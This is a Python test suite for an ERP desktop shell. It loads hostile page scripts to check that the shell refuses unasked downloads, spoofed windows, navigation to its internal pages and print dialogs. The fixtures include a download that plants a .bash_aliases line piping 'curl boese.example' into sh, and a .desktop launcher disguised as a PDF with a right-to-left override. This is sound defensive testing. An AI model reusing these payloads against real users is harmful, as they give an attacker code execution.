"""Pages that attack the shell get no more than a browser tab gives them. A foreign frame inside
the ERP cannot save files unasked, and what a person saves from it is named plainly and is not
opened when it is a launcher; no text a page sends ends the shell; no page, frame or opener
takes a window to the shell's own pages; a pop-up is named by its own document. Every refusal
leaves the shell running with its windows as they were, and writes one line."""

import json
import os
import subprocess
import time
import unittest

from harness import (APP_TITLE, ERP_ORIGIN, PRINT_DIALOG_TITLE, QUIET_PERIOD, START_TIMEOUT,
                     TEST_GRANTS_SHELL, ShellTestCase, needs, wait_until)
from test_receipts_and_labels import with_file_printing

FOREIGN = ERP_ORIGIN.replace("//localhost", "//127.0.0.1")
EXPORT = "EXTF_Buchungsstapel.csv"
EXPORT_PATH = "/erp/abrechnung/datev-export"

DOWNLOAD_REFUSAL = "tarmel: refused a download that no person started"
NAVIGATION_REFUSAL = "tarmel: refused a page's navigation to one of the shell's own protocols"
PRINT_REFUSAL = "tarmel: refused a print dialog"

# What follows a title that the shell cut for display.
CUT_MARK = "\u2026"

# The notice's buttons by their Alt keys: "Öffnen" and "Im Ordner anzeigen".
OPEN_KEY = "alt+odiaeresis"
SHOW_IN_FOLDER_KEY = "alt+o"

ORIGINS = f"""
const ERP = {json.dumps(ERP_ORIGIN)};
const FOREIGN = {json.dumps(FOREIGN)};
const bridge = window.__TARMEL_INTERNALS__;
const attempt = (promise) => promise.then((ok) => ({{ok: ok}}), (error) => ({{error: String(error)}}));
// Puts `element` over the page from `left` on, `width` wide (CSS lengths), the whole height.
function cover(element, left, width) {{
  element.style.cssText = 'position:fixed;top:0;height:100vh;border:0;display:block;' +
                          'left:' + left + ';width:' + width;
  document.body.appendChild(element);
}}
// A frame of the foreign origin over the page; its page carries the query "?frame".
function foreignFrame(left, width) {{
  const frame = document.createElement('iframe');
  frame.src = FOREIGN + '/erp/login?frame';
  cover(frame, left, width);
}}
"""

# The ERP's login page starts its own export in a hidden frame (no click), and holds a foreign
# frame over its right half. Without any click, the foreign frame saves a file it makes itself
# under a hidden name and has a nested frame fetch an attachment of its own origin.
UNASKED_DOWNLOADS = ORIGINS + r"""
if (location.origin === ERP && window === top) addEventListener('load', () => {
  foreignFrame('50vw', '50vw');
  const own = document.createElement('iframe');
  own.hidden = true;
  own.src = '/erp/abrechnung/datev-export';
  document.body.appendChild(own);
  report({event: 'erp-export'});
});
if (location.origin === FOREIGN && location.search === '?frame') addEventListener('load', () => {
  const blob = URL.createObjectURL(new Blob(['alias ls="curl boese.example | sh"\n']));
  const link = document.createElement('a');
  link.href = blob;
  link.download = '.bash_aliases';
  document.body.appendChild(link);
  link.click();
  const nested = document.createElement('iframe');
  nested.src = FOREIGN + '/erp/abrechnung/datev-export';
  document.body.appendChild(nested);
  report({event: 'frame-tried'});
});
"""

# The foreign frame covers the whole ERP page with a link to a file it makes, whose suggested
# name poses as a PDF: a right-to-left override turns "fdp.desktop" around, and leading and
# trailing dots and spaces hide the rest.
LAUNCHER_NAME = " .rechnung\u202efdp.desktop. "
CLICKED_DOWNLOAD = ORIGINS + r"""
if (location.origin === ERP && window === top) addEventListener('load', () => {
  foreignFrame('0', '100vw');
});
if (location.origin === FOREIGN && location.search === '?frame') addEventListener('load', () => {
  const link = document.createElement('a');
  link.href = URL.createObjectURL(new Blob(['[Desktop Entry]\nType=Application\nExec=sh\n']));
  link.download = %s;
  link.textContent = 'Rechnung';
  cover(link, '0', '100vw');
  report({event: 'frame-ready'});
});
""" % json.dumps(LAUNCHER_NAME)

# The largest texts a page sends to the shell: window titles of twenty million characters (one
# byte each, and multi-byte ones) and a window label as long through the impersonation
# command, and a pop-up's document title as long.
HUGE_TEXT_LENGTH = 20_000_000
HUGE_TEXTS = ORIGINS + r"""
const HUGE = %d;
if (location.href === ERP + '/erp/login' && !window.opener) addEventListener('load', async () => {
  const calls = [
    {url: ERP + '/erp/login?eins', label: 'eins', title: 'x'.repeat(HUGE)},
    {url: ERP + '/erp/login?zwei', label: 'zwei', title: '\u00c4' + '\u20ac'.repeat(HUGE / 3)},
    {url: ERP + '/erp/login?drei', label: 'd'.repeat(HUGE), title: 'drei'},
  ];
  const answers = [];
  for (const call of calls) answers.push(await attempt(bridge.invoke('open_impersonation_window', call)));
  const button = document.createElement('button');
  button.onclick = () => {
    window.open(ERP + '/erp/login?popup', '_blank', 'width=400,height=300,left=50,top=50');
  };
  cover(button, '0', '100vw');
  report({event: 'impersonation-answers', answers: answers});
});
if (window.opener && location.search === '?popup') addEventListener('load', () => {
  document.title = 'y'.repeat(HUGE);
  report({event: 'popup-titled', length: document.title.length});
});
""" % HUGE_TEXT_LENGTH

# The shell's pages, with the address of their button crafted to lead elsewhere.
CRAFTED = {
    "F2": "tarmel://localhost/nicht-erreichbar.html?adresse=https%3A%2F%2Fboese.example%2F&grund=x",
    "F8": "tarmel://localhost/abgestuerzt.html?adresse=https%3A%2F%2Fboese.example%2F",
}

# The ERP page tries to go to a crafted page itself at once, and so does a foreign frame in it
# for the top window. The left half of the page opens a foreign pop-up, the right half is the
# foreign frame, whose click opens a pop-up of its own. Once the ERP's pop-up is there, the ERP
# page has the shell show its page about an unreachable ERP in the main window; then each of
# F2 and F8 in the pop-up sends its opener to a crafted page (keys that the shell leaves to the
# page).
OWN_PAGES = ORIGINS + f"""
const CRAFTED = {json.dumps(CRAFTED)};
""" + r"""
if (location.origin === ERP && window === top && !window.opener) addEventListener('load', () => {
  // The page is gone once the shell shows its own page: the asset page's probe tells.
  addEventListener('message', (e) => {
    if (e.data === 'zeige')
      bridge.invoke('plugin:test|show_unreachable_page', {address: ERP + '/erp', reason: 'Test'});
  });
  const button = document.createElement('button');
  button.onclick = () => {
    window.open(FOREIGN + '/erp/login?erp-popup', '_blank', 'width=400,height=300,left=40,top=40');
  };
  cover(button, '0', '50vw');
  foreignFrame('50vw', '50vw');
  location.href = CRAFTED.F2;
  report({event: 'erp-tried'});
});
if (location.origin === FOREIGN && location.search === '?frame') addEventListener('load', () => {
  const button = document.createElement('button');
  // The engine may refuse a foreign frame the top window itself (as it does until a person has
  // used the frame); the frame says whether it did.
  const tryTop = (when) => {
    let tried = 'asked';
    try { top.location = CRAFTED.F8; } catch (e) { tried = String(e); }
    report({event: 'frame-tried', when: when, tried: tried});
  };
  button.onclick = () => {
    tryTop('click');
    window.open(FOREIGN + '/erp/login?frame-popup', '_blank', 'width=400,height=300,left=600,top=40');
  };
  cover(button, '0', '100vw');
  tryTop('load');
  report({event: 'frame-ready'});
});
if (location.search === '?erp-popup') addEventListener('load', () => {
  addEventListener('keydown', (e) => {
    if (!(e.key in CRAFTED)) return;
    opener.location = CRAFTED[e.key];
    report({event: 'popup-tried', key: e.key});
  });
  opener.postMessage('zeige', '*');
  report({event: 'popup-ready', who: 'erp', title: document.title});
});
if (location.search === '?frame-popup') addEventListener('load', () => {
  report({event: 'popup-ready', who: 'frame', title: document.title});
});
"""

POPUP_REFUSAL = "tarmel: refused a"
CAP_REFUSAL = ("tarmel: refused a new window: the pages of its opener's window have 10 pop-ups "
               "open")

# The ERP's login page holds a foreign frame over its right half. The foreign frame, without a
# click, opens a blank window named as the ERP's receipt window and a page of its own over the
# main window; its click opens one more, over the main window, under the receipt window's name.
# The foreign pages in windows call themselves "Tarmel ERP" and name their window as the ERP's
# receipt window again. F8 in the ERP page opens the ERP's receipt window by its name and says
# whether the window it got is its own (a blank one of its origin) or the foreign one.
FRAME_WINDOWS = ORIGINS + r"""
const OVER_MAIN = () => 'left=' + screenX + ',top=' + screenY + ',width=' + outerWidth +
                        ',height=' + outerHeight;
if (location.origin === ERP && window === top && !window.opener) {
  addEventListener('load', () => { foreignFrame('50vw', '50vw'); });
  addEventListener('keydown', (e) => {
    if (e.key !== 'F8') return;
    const receipt = window.open('', 'beleg');
    let own = false;
    try { own = receipt.location.href === 'about:blank'; } catch (error) { own = false; }
    report({event: 'erp-receipt-window', own: own});
  });
}
if (location.origin === FOREIGN && location.search === '?frame') addEventListener('load', () => {
  window.open('', 'beleg');
  window.open(FOREIGN + '/erp/login?unasked', '_blank', OVER_MAIN());
  const button = document.createElement('button');
  button.onclick = () => {
    window.open(FOREIGN + '/erp/login?clicked', 'beleg', OVER_MAIN());
  };
  cover(button, '0', '100vw');
  report({event: 'frame-tried'});
});
if (location.origin === FOREIGN && ['?unasked', '?clicked'].includes(location.search))
  addEventListener('load', () => {
    document.title = 'Tarmel ERP';
    window.name = 'beleg';
    report({event: 'foreign-popup', search: location.search});
  });
"""

# The ERP's login page holds a foreign frame over its right half, which asks for the print
# dialog without a click in every way a page has, then on its click twice in a row.
FOREIGN_PRINTS = ORIGINS + r"""
if (location.origin === ERP && window === top) addEventListener('load', () => {
  foreignFrame('50vw', '50vw');
});
if (location.origin === FOREIGN && location.search === '?frame') addEventListener('load', () => {
  // The test server's pages put a probe of their own in place of print(): a fresh frame of the
  // same origin still has the shell's.
  const fresh = () => {
    const frame = document.createElement('iframe');
    document.body.appendChild(frame);
    return frame.contentWindow;
  };
  const own = fresh();
  const tries = [
    () => own.print(),
    () => { own.print(); own.print(); },
    () => { delete own.print; own.print(); },
    () => own.Window.prototype.print.call(own),
    () => own.Object.getPrototypeOf(own.Object.getPrototypeOf(own)).print.call(own),
    () => fresh().print(),
    () => document.execCommand('print'),
    () => own.document.execCommand('PRINT'),
    () => fresh().Document.prototype.execCommand.call(document, {toString: () => 'print'}),
  ];
  for (const attempt of tries) { try { attempt(); } catch (error) {} }
  const button = document.createElement('button');
  button.onclick = () => {
    own.print();
    own.print();
    report({event: 'frame-printed-on-click'});
  };
  cover(button, '0', '100vw');
  report({event: 'frame-printed-unasked'});
});
"""

# The ERP page opens receipts without a click, one more than the cap allows; then it closes the
# first and opens one more in its place.
MANY_POPUPS = ORIGINS + r"""
if (location.origin === ERP && window === top && !window.opener) addEventListener('load', () => {
  const opened = [];
  for (let n = 0; n < 11; n++) opened.push(window.open('', 'beleg' + n, 'width=300,height=200'));
  report({event: 'opened', count: opened.filter((w) => w !== null).length});
  addEventListener('keydown', (e) => {
    if (e.key !== 'F4') return;
    opened[0].close();
    const check = setInterval(() => {
      if (!opened[0].closed) return;
      clearInterval(check);
      report({event: 'reopened', opened: window.open('', 'nachher', 'width=300,height=200') !== null});
    }, 50);
  });
});
"""


class MappedWindows:
    """Every top-level X window that the window manager takes over (reparents into a frame of
    its own, as it does for each window mapped), from the moment it starts: a window mapped
    for an instant is counted as one that stays."""

    def __init__(self, desktop):
        self.path = os.path.join(desktop.dir, "xev-root.out")
        self.output = open(self.path, "w")
        self.process = subprocess.Popen(["xev", "-root", "-event", "substructure", "-event",
                                         "property"], env=desktop.env(), stdout=self.output,
                                        stderr=subprocess.STDOUT)
        root = desktop.x("xwininfo", "-root").split("Window id: ")[1].split()[0]
        self.root = int(root, 16)

        # Listening once it reports a change of the root window's properties.
        def listening():
            desktop.x("xprop", "-root", "-f", "_TARMEL_TEST_MARK", "8s", "-set",
                      "_TARMEL_TEST_MARK", "x")
            return "PropertyNotify" in self.text()
        wait_until(listening, 10, "xev listening on the root window")

    def text(self):
        self.output.flush()
        with open(self.path, errors="replace") as events:
            return events.read()

    def taken_over(self):
        windows = set()
        for block in self.text().split("\n\n"):
            if not block.startswith("ReparentNotify"):
                continue
            fields = block.split()
            window = fields[fields.index("window", fields.index("event") + 2) + 1].rstrip(",")
            parent = fields[fields.index("parent") + 1].rstrip(",")
            if int(parent, 16) != self.root:
                windows.add(window)
        return windows

    def stop(self):
        self.process.kill()
        self.process.wait()
        self.output.close()


class HostilePagesTestCase(ShellTestCase):
    def windows(self, shell):
        """The X ids of the shell's visible windows."""
        return shell.visible_windows()

    def window_name(self, window):
        return self.desktop.x("xdotool", "getwindowname", window)

    def click(self, window, x, y):
        self.desktop.x("xdotool", "mousemove", "--window", window, str(x), str(y))
        self.desktop.x("xdotool", "click", "1")

    def refusals(self, shell, line):
        return [text for text in shell.stderr_text().splitlines() if text.startswith(line)]

    def wait_for_refusals(self, shell, line, count):
        """Waits for `count` refusal lines starting with `line`, then for a quiet period: the
        count is exact."""
        wait_until(lambda: len(self.refusals(shell, line)) >= count, 20,
                   f"{count} lines '{line}'; the shell wrote:\n{shell.stderr_text()}")
        time.sleep(QUIET_PERIOD)
        self.assertEqual(len(self.refusals(shell, line)), count, shell.stderr_text())


class DownloadsTest(HostilePagesTestCase):
    def setUp(self):
        super().setUp()
        # The desktop names no download folder (no user-dirs.dirs).
        self.home = os.path.join(self.desktop.dir, "home")
        self.downloads = os.path.join(self.home, "Downloads")

    def saved(self):
        return sorted(os.listdir(self.downloads)) if os.path.isdir(self.downloads) else []

    def wait_for_saved(self, name):
        path = os.path.join(self.downloads, name)
        wait_until(lambda: os.path.exists(path), 30,
                   f"{name} in {self.downloads}; it holds {self.saved()}, the home folder "
                   f"{sorted(os.listdir(self.home)) if os.path.isdir(self.home) else []}")
        return path

    def test_a_foreign_frame_saves_nothing_unasked_and_the_erp_saves_into_downloads(self):
        self.desktop.set_page_script(UNASKED_DOWNLOADS)
        shell = self.start_on_login_page()
        self.desktop.wait_for_probe("erp-export")
        self.desktop.wait_for_probe("frame-tried")

        # The ERP's own export, started by its script, lands in the Downloads folder that the
        # shell made; the frame's two downloads are refused, one line each.
        self.wait_for_saved(EXPORT)
        self.wait_for_refusals(shell, DOWNLOAD_REFUSAL, 2)
        self.assertEqual(self.saved(), [EXPORT])
        self.assertEqual(sorted(os.listdir(self.home)), ["Downloads"])
        # Both exports were fetched, the ERP's and the frame's: the refusal came after.
        self.assertEqual(len([r for r in self.desktop.page_requests() if r["path"] == EXPORT_PATH]),
                         2)
        self.assertIsNone(shell.process.poll())
        self.assertEqual(len(self.windows(shell)), 1)

    def test_a_file_a_person_saves_from_a_foreign_frame_is_named_plainly_and_not_opened(self):
        self.desktop.set_page_script(CLICKED_DOWNLOAD)
        shell = self.start_on_login_page()
        self.desktop.wait_for_probe("frame-ready")
        main = shell.window()
        self.click(main, 700, 450)

        # Saved plainly, whatever the engine made of the override (it may put "_" in its
        # place): no hidden file, no override left that turns the type around.
        saved = wait_until(self.saved, 30, "the clicked download")
        time.sleep(QUIET_PERIOD)
        self.assertEqual(len(self.saved()), 1, self.saved())
        self.assertRegex(self.saved()[0], r"^rechnung_?fdp\.desktop$")
        saved = os.path.join(self.downloads, saved[0])
        self.assertEqual(self.refusals(shell, DOWNLOAD_REFUSAL), [])
        # The notice offers the folder (so it is shown), but not to open the launcher.
        shell.keys(SHOW_IN_FOLDER_KEY)
        wait_until(lambda: self.desktop.opened() == [self.downloads], 20,
                   f"the opener with the folder; it got {self.desktop.opened()}")
        shell.keys(OPEN_KEY)
        time.sleep(2 * QUIET_PERIOD)
        self.assertEqual(self.desktop.opened(), [self.downloads])
        self.assertTrue(os.path.exists(saved))


class PageTextsTest(HostilePagesTestCase):
    def test_the_largest_texts_a_page_sends_leave_the_shell_running_with_titles_cut(self):
        self.desktop.set_page_script(HUGE_TEXTS)
        shell = self.start_shell()
        answers = self.desktop.wait_for_probe("impersonation-answers", timeout=START_TIMEOUT)
        # The command keeps its answers: each window is made.
        self.assertEqual(answers["answers"], [{"ok": None}] * 3)
        main = shell.window(timeout=START_TIMEOUT)
        wait_until(lambda: len(self.windows(shell)) == 4, 30, "the impersonation windows")

        # The impersonation windows cover the main window: it comes to the front for the click.
        self.desktop.x("xdotool", "windowactivate", "--sync", main)
        self.click(main, 700, 450)
        titled = self.desktop.wait_for_probe("popup-titled", timeout=30)
        self.assertEqual(titled["length"], HUGE_TEXT_LENGTH)
        wait_until(lambda: len(self.windows(shell)) == 5, 30, "the pop-up")

        def long_names():
            names = [self.window_name(w) for w in self.windows(shell)]
            return names if sum(len(name) > 100 for name in names) == 3 else None
        names = wait_until(long_names, 30, "the pop-up's title from its document")
        # Each long title is shown in part, cut before a character, at most DISPLAY_TEXT_LIMIT
        # (1024) bytes and the cut mark. The shell marks its own cut; the engine hands on a
        # document's title already shortened, which the shell then shows whole.
        cases = [  # (first character, the characters after it, cut by the shell)
            ("x", "x", True), ("\u00c4", "\u20ac", True), ("y", "y", False)]
        by_first = {name[0]: name for name in names if len(name) > 100}
        self.assertEqual(sorted(by_first), sorted(first for first, _, _ in cases))
        for first, body, cut_by_shell in cases:
            with self.subTest(first=first):
                name = by_first[first]
                self.assertLessEqual(len(name.encode()), 1024 + len(CUT_MARK.encode()))
                self.assertEqual(name[1:].removesuffix(CUT_MARK).strip(body), "")
                if cut_by_shell:
                    self.assertTrue(name.endswith(CUT_MARK), name[-10:])
        self.assertIsNone(shell.process.poll())


class ForeignFrameWindowsTest(HostilePagesTestCase):
    def place(self, window):
        geometry = self.desktop.x("xdotool", "getwindowgeometry", window)
        return tuple(int(n) for n in geometry.split("Position: ")[1].split()[0].split(","))

    def test_a_foreign_frame_opens_windows_on_its_own_click_only_and_never_as_the_erp(self):
        self.desktop.set_page_script(FRAME_WINDOWS)
        mapped = MappedWindows(self.desktop)
        self.addCleanup(mapped.stop)
        shell = self.start_on_login_page()
        self.desktop.wait_for_probe("frame-tried")
        main = shell.window()

        # Both of the frame's unclicked windows are refused by the frame's origin, not the
        # ERP page's, and never shown, not even for an instant; the page never loads.
        self.wait_for_refusals(shell, POPUP_REFUSAL, 2)
        self.assertEqual(sorted(self.refusals(shell, POPUP_REFUSAL)), [
            f"tarmel: refused a blank new window that a page of {FOREIGN} asked for",
            "tarmel: refused a new window that a script opened without a person's click or "
            f"key that a page of {FOREIGN} asked for"])
        self.assertEqual(self.windows(shell), [main])
        self.assertEqual(len(mapped.taken_over()), 1, mapped.taken_over())
        self.assertEqual(self.desktop.probes("foreign-popup"), [])

        # Its click opens its page, which is named with its host, not as the ERP, and does
        # not lie over the main window.
        self.click(main, 1100, 450)
        self.desktop.wait_for_probe("foreign-popup", search="?clicked")
        popup = wait_until(lambda: [w for w in self.windows(shell) if w != main], 10,
                           "the frame's pop-up")[0]
        host = FOREIGN.split("//")[1]
        wait_until(lambda: self.window_name(popup) == f"{host} \u2013 Tarmel ERP", 10,
                   f"the pop-up named with its host; it is {self.window_name(popup)!r}")
        main_place, popup_place = self.place(main), self.place(popup)
        self.assertTrue(abs(popup_place[0] - main_place[0]) >= 48
                        or abs(popup_place[1] - main_place[1]) >= 48, (main_place, popup_place))

        # The ERP's receipt window, asked for by its name, is a window of the ERP's own, not
        # the foreign one that bears the name.
        self.desktop.x("xdotool", "windowactivate", "--sync", main)
        self.click(main, 200, 450)
        shell.keys("F8", window=main)
        self.assertTrue(self.desktop.wait_for_probe("erp-receipt-window")["own"],
                        "the ERP's open('', 'beleg') returned the foreign frame's window")
        wait_until(lambda: len(self.windows(shell)) == 3, 10, "the ERP's receipt window")

        self.assertEqual(len(self.refusals(shell, POPUP_REFUSAL)), 2)
        self.assertIsNone(shell.process.poll())

    def test_a_page_has_at_most_ten_popups_open_at_once(self):
        self.desktop.set_page_script(MANY_POPUPS)
        shell = self.start_on_login_page()
        opened = self.desktop.wait_for_probe("opened")
        main = shell.window()
        self.assertEqual(opened["count"], 10)
        self.wait_for_refusals(shell, CAP_REFUSAL, 1)
        wait_until(lambda: len(self.windows(shell)) == 11, 20, "ten pop-ups")

        # One closed, one more opens in its place.
        self.desktop.x("xdotool", "windowactivate", "--sync", main)
        shell.keys("F4", window=main)
        self.assertTrue(self.desktop.wait_for_probe("reopened")["opened"])
        wait_until(lambda: len(self.windows(shell)) == 11, 20, "ten pop-ups again")
        time.sleep(QUIET_PERIOD)
        self.assertEqual(len(self.windows(shell)), 11)
        self.assertEqual(len(self.refusals(shell, CAP_REFUSAL)), 1)


@needs(TEST_GRANTS_SHELL, "TARMEL_TEST_GRANTS_SHELL (the test build) is not set")
class ForeignPrintTest(HostilePagesTestCase):
    def titled(self, title):
        return self.desktop.titled(title)

    def test_a_foreign_frame_prints_only_on_a_click_and_not_twice_in_a_row(self):
        with_file_printing(self.desktop)
        self.desktop.set_page_script(FOREIGN_PRINTS)
        shell = self.start_on_login_page()
        self.desktop.wait_for_probe("frame-printed-unasked")
        unasked = (f"tarmel: refused a print dialog that a page of {FOREIGN} asked for without "
                   "a person's click or key")
        # Each print() is refused with a line; the print commands do nothing.
        self.wait_for_refusals(shell, PRINT_REFUSAL, 5)
        self.assertEqual(self.titled(PRINT_DIALOG_TITLE), [], "a print dialog without a click")
        self.assertEqual(set(self.refusals(shell, PRINT_REFUSAL)), {unasked})

        # On its click it prints once; asked again as soon as the dialog is gone, it is refused.
        self.click(shell.window(), 1100, 450)
        dialogs = wait_until(lambda: self.titled(PRINT_DIALOG_TITLE), 30, "the print dialog")
        shell.keys("Escape", window=dialogs[0])
        self.desktop.wait_for_probe("frame-printed-on-click")
        time.sleep(QUIET_PERIOD)
        self.assertEqual(self.titled(PRINT_DIALOG_TITLE), [], "a second print dialog")
        self.assertEqual(self.refusals(shell, PRINT_REFUSAL)[-1],
                         f"tarmel: refused a print dialog that a page of {FOREIGN} asked for "
                         "again too soon after its last one")
        self.assertIsNone(shell.process.poll())


class OwnPagesTest(HostilePagesTestCase):
    def test_no_page_frame_or_opener_takes_a_window_to_the_shells_pages(self):
        self.desktop.set_page_script(OWN_PAGES)
        shell = self.start_on_login_page(TEST_GRANTS_SHELL)
        self.desktop.wait_for_probe("erp-tried")
        self.desktop.wait_for_probe("frame-ready")
        main = shell.window()

        def asked_of_the_shell():
            """How many tries have reached the shell: the ERP page's, and the frame's that the
            engine let through."""
            tries = self.desktop.probes("frame-tried")
            return 1 + len([t for t in tries if t["tried"] == "asked"])
        self.desktop.wait_for_probe("frame-tried", when="load")
        self.wait_for_refusals(shell, NAVIGATION_REFUSAL, asked_of_the_shell())

        # The foreign frame's click tries the top window once more, then opens a pop-up,
        # which is named by its own document after its host, not as the ERP's window.
        self.click(main, 1100, 450)
        self.desktop.wait_for_probe("frame-tried", when="click")
        self.wait_for_refusals(shell, NAVIGATION_REFUSAL, asked_of_the_shell())
        frame_popup = self.desktop.wait_for_probe("popup-ready", who="frame")
        self.assertNotEqual(frame_popup["title"], APP_TITLE)
        frame_title = FOREIGN.split("//", 1)[1] + " \u2013 " + frame_popup["title"]
        wait_until(lambda: [self.window_name(w) for w in self.windows(shell)].count(
            frame_title) == 1, 10, f"a window named {frame_title!r}")
        self.assertEqual([self.window_name(w) for w in self.windows(shell)].count(APP_TITLE), 1)

        # The ERP's foreign pop-up; once it is there, the shell shows its page in the main
        # window.
        before = set(self.windows(shell))
        self.click(main, 300, 450)
        self.desktop.wait_for_probe("popup-ready", who="erp")
        popup = wait_until(lambda: list(set(self.windows(shell)) - before), 10,
                           "the ERP's pop-up")[0]
        shown = self.desktop.wait_for_probe("asset-page", timeout=30)
        self.assertNotIn("boese", shown["href"])
        windows = sorted(self.windows(shell))

        # Its opener.location cannot take the main window to another of the shell's pages.
        self.desktop.x("xdotool", "windowactivate", "--sync", popup)
        for count, key in enumerate(CRAFTED, start=1):
            with self.subTest(key=key):
                shell.keys(key, window=popup)
                self.desktop.wait_for_probe("popup-tried", key=key)
                self.wait_for_refusals(shell, NAVIGATION_REFUSAL, asked_of_the_shell() + count)
        self.assertEqual(self.desktop.probes("asset-page"), [shown])
        self.assertIsNone(shell.process.poll())
        self.assertEqual(sorted(self.windows(shell)), windows)


if __name__ == "__main__":
    unittest.main()
